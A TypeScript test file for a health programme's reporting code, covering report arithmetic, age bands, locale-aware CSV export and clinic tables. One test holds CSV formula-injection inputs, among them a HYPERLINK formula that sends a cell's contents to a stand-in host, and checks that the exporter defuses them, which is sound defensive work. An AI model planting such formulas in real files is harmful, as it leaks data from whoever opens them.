import { CLINIC_GROUPS, FLAT_CLINICS, FLAT_HOT_SPOTS, HOT_SPOT_GROUPS } from '../sites/siteModel';
import { describe, expect, it } from 'vitest';
import { readFileSync } from 'node:fs';
import { createTranslator } from '../i18n';
import { ageBand, daysBetween, docFacts } from './facts';
import { BOM, csvFileName, csvFormat, csvText, monthCsv } from './csv';
import { lastTwelve, median, percent, reportTables } from './report';

describe('report arithmetic', () => {
  // The inputs are plain lists for legibility. An even count gives the mean of the two middle
  // values, so 2 and 9 give 5.5, and an empty list gives the empty cell.
  it.each<[number[], number | '']>([
    [[], ''],
    [[4], 4],
    [[2, 9], 5.5],
    [[9, 2, 11], 9],
    [[0, 0, 0, 30], 0],
    [[1, 2, 3, 4], 2.5],
  ])('median of %j is %s', (values, expected) => {
    // median takes a count per value, not the values themselves: [0, 0, 0, 30] becomes 0 → 3 and
    // 30 → 1.
    const histogram = new Map<number, number>();
    for (const v of values) histogram.set(v, (histogram.get(v) ?? 0) + 1);
    expect(median(histogram)).toBe(expected);
  });

  // The last case fixes that a whole of 0 gives an empty cell, which is different from the 0 that
  // 0 of 5 gives.
  it.each<[number, number, number | '']>([
    [1, 3, 33.3],
    [2, 3, 66.7],
    [3, 3, 100],
    [0, 5, 0],
    [1, 0, ''],
  ])('%i of %i is %s %', (part, whole, expected) => {
    expect(percent(part, whole)).toBe(expected);
  });

  // Covers both sides of the band edges and the inputs ageBand refuses: negative, fractional, text
  // and missing ages.
  it.each<[unknown, string]>([
    [0, '0-14'],
    [14, '0-14'],
    [15, '15-19'],
    [24, '20-24'],
    [35, '35-39'],
    [40, '40-49'],
    [49, '40-49'],
    [50, '50+'],
    [120, '50+'],
    [-1, 'unknown'],
    [23.5, 'unknown'],
    ['23', 'unknown'],
    [undefined, 'unknown'],
  ])('age %j falls in band %s', (age, band) => {
    expect(ageBand(age)).toBe(band);
  });

  it('counts whole days from coupon to clinic, a scan before its coupon as day 0', () => {
    // One millisecond short of ten full days, so the tenth day does not count yet.
    expect(daysBetween('2026-10-03T10:00:00.000Z', '2026-10-13T09:59:59.999Z')).toBe(9);
    expect(daysBetween('2026-10-03T10:00:00.000Z', '2026-10-13T10:00:00.000Z')).toBe(10);
    // The difference is minus two days, which daysBetween raises to 0.
    expect(daysBetween('2026-10-03T10:00:00.000Z', '2026-10-01T10:00:00.000Z')).toBe(0);
  });

  it('the twelve months up to one cross the year', () => {
    // For February the month index runs from -10 to 1, and Date.UTC turns the negative ones into
    // months of 2025.
    expect(lastTwelve('2026-02')).toEqual([
      '2025-03',
      '2025-04',
      '2025-05',
      '2025-06',
      '2025-07',
      '2025-08',
      '2025-09',
      '2025-10',
      '2025-11',
      '2025-12',
      '2026-01',
      '2026-02',
    ]);
  });
});

const COMMA = { separator: ',', decimal: '.' } as const;
const SEMICOLON = { separator: ';', decimal: ',' } as const;

describe('CSV', () => {
  it('starts with a byte-order mark, quotes what needs it and writes plain numbers', () => {
    const rows = [
      ['Услуга', 'Times, given', 'Rate (%); share'],
      ['Préservatifs "masculins"', 12345, 66.7],
      [' leading blank', 0, ''],
      ['line\nbreak', 1000000, 0.5],
      ['检测', -2, 100],
    ];
    const csv = csvText(rows, COMMA);
    expect(csv.startsWith(BOM)).toBe(true);
    expect(csv.slice(1).split('\r\n')).toEqual([
      'Услуга,"Times, given",Rate (%); share',
      '"Préservatifs ""masculins""",12345,66.7',
      '" leading blank",0,',
      '"line\nbreak",1000000,0.5',
      '检测,-2,100',
      '',
    ]);
    // In the French form the separator is ";" and decimals take a comma; thousands stay bare.
    expect(csvText(rows, SEMICOLON).slice(1).split('\r\n')).toEqual([
      'Услуга;Times, given;"Rate (%); share"',
      '"Préservatifs ""masculins""";12345;66,7',
      '" leading blank";0;',
      '"line\nbreak";1000000;0,5',
      '检测;-2;100',
      '',
    ]);
    // The bytes a spreadsheet sees: EF BB BF, then UTF-8.
    const bytes = new TextEncoder().encode(csv);
    expect([...bytes.slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  });

  it.each<[string, string, string]>([
    ['fr', ';', ','],
    ['ru', ';', ','],
    ['en', ',', '.'],
    ['zh-CN', ',', '.'],
    ['xx-nonsense-123456789', ',', '.'],
  ])('a %s spreadsheet splits at "%s" and writes decimals with "%s"', (locale, separator, decimal) => {
    expect(csvFormat(locale)).toEqual({ separator, decimal });
  });

  it('keeps a name a spreadsheet would run as a formula a text, and negative numbers numbers', () => {
    const csv = csvText(
      [
        ['=HYPERLINK("http://x.test/?"&A1,"open")', 1],
        ['+1+cmd', 2],
        ['-2+3', -3],
        ['@SUM(A1:A9)', 4],
        ['\tTabbed', 5],
        ['Marché = centre', 6],
      ],
      SEMICOLON,
    );
    expect(csv.slice(1).split('\r\n')).toEqual([
      `"'=HYPERLINK(""http://x.test/?""&A1,""open"")";1`,
      "'+1+cmd;2",
      "'-2+3;-3",
      "'@SUM(A1:A9);4",
      "'\tTabbed;5",
      'Marché = centre;6',
      '',
    ]);
  });

  it('writes every table of a month as one figure a row, with the month, programme and notes on each', () => {
    const csv = monthCsv(
      [
        {
          id: 'a',
          title: 'Sites',
          columns: ['Group', 'Spot', 'Visits'],
          labels: 2,
          rows: [
            ['North', 'Subtotal', 3],
            ['North', 'Bar', 3],
          ],
          definitions: [],
        },
        { id: 'b', title: 'Testing', columns: ['Test', 'Done', 'Rate'], rows: [['HIV', 4, 33.3]], definitions: [] },
      ],
      {
        programme: 'Burkina Faso',
        month: '2026-10',
        timeZone: 'Africa/Ouagadougou',
        asOf: '2026-11-15 12:00',
        lastSync: 'never',
        columns: { programme: 'P', month: 'M', timeZone: 'Z', asOf: 'A', lastSync: 'L', table: 'T', row: 'R', column: 'C', value: 'V' },
        notes: [['Definitions', 'Rate', 'Positives; over valid results']],
      },
      SEMICOLON,
    );
    const head = 'Burkina Faso;2026-10;Africa/Ouagadougou;2026-11-15 12:00;never';
    expect(csv.slice(1).split('\r\n')).toEqual([
      'P;M;Z;A;L;T;R;C;V',
      `${head};Sites;North / Subtotal;Visits;3`,
      `${head};Sites;North / Bar;Visits;3`,
      `${head};Testing;HIV;Done;4`,
      `${head};Testing;HIV;Rate;33,3`,
      `${head};Definitions;Rate;;"Positives; over valid results"`,
      '',
    ]);
  });

  it('names the file by configuration and month with safe characters only', () => {
    expect(csvFileName('kyrgyzstan-dorvin-msm', '2026-10')).toBe('kyrgyzstan-dorvin-msm-2026-10.csv');
    expect(csvFileName('a/b c', '2026:10')).toBe('a_b_c-2026_10.csv');
  });
});

describe('visits by site without hot spot groups', () => {
  it('counts the field record under its location and names it from the flat hot spots', () => {
    const en = JSON.parse(readFileSync(new URL('../../../public/configurations/senegal/languages/en.json', import.meta.url), 'utf8'));
    const facts = docFacts(
      {
        _id: 'fieldRecord.client.00000000-0000-4000-8000-000000000001.2026-10-03T09:00:00.000Z',
        type: 'fieldRecord',
        location: 'spot-b.k2',
        services: [],
        commodities: {},
      },
      'UTC',
    );
    expect(facts).toEqual([['2026-10', 'site\t\tspot-b.k2', 1]]);
    const n = Object.fromEntries((facts ?? []).map(([, key, amount]) => [key, amount]));
    const names = {
      site: FLAT_HOT_SPOTS,
      sites: [
        { id: 'spot-a.k1', name: 'Spot A' },
        { id: 'spot-b.k2', name: 'Spot B' },
      ],
      services: [],
      commodities: [],
      tests: [],
      referrals: [],
      clinicModel: FLAT_CLINICS,
      clinics: [],
      activityTypes: [],
      activityTopics: [],
    };
    const sites = reportTables(n, names, createTranslator('en', en)).find((t) => t.id === 'sites');
    expect(sites?.rows).toEqual([['Spot B', 1]]);
    expect(sites?.columns).toHaveLength(2);
  });
});

describe('coupons scanned by clinic', () => {
  const en = JSON.parse(readFileSync(new URL('../../../public/configurations/ethiopia/languages/en.json', import.meta.url), 'utf8'));
  const base = { site: HOT_SPOT_GROUPS, sites: [], services: [], commodities: [], tests: [], referrals: [], activityTypes: [], activityTopics: [] };

  it('names clinics inside their groups, listed ones first, unknown keys by their key', () => {
    // Deliberately out of order. The last key has the same clinic id as one in cg1 but an empty
    // group, so it must not take the name Bole.
    const n = { 'clinic\tcg1\tc2': 3, 'clinic\tcg1\tc1': 1, 'clinic\tcg9\tc7': 2, 'clinic\t\tc1': 1 };
    const names = {
      ...base,
      clinicModel: CLINIC_GROUPS,
      clinics: [
        {
          id: 'cg1',
          name: 'Addis',
          spots: [
            { id: 'c1', name: 'Bole' },
            { id: 'c2', name: 'Piazza' },
          ],
        },
      ],
    };
    const table = reportTables(n, names, createTranslator('en', en)).find((t) => t.id === 'clinics');
    // The first two headings come from the configuration's file, the third is the reports' own
    // text and follows its wording.
    expect(table?.columns).toEqual([en.CLINIC_GROUP, en.CLINIC, 'Scanned at a clinic']);
    // Listed clinics come in list order, c1 before c2. The other two keys are sorted as text, and
    // the tab that opens the group-less key sorts before "cg9".
    expect(table?.rows).toEqual([
      ['Addis', 'Bole', 1],
      ['Addis', 'Piazza', 3],
      ['Not known', 'c1', 1],
      ['cg9', 'c7', 2],
    ]);
  });
});
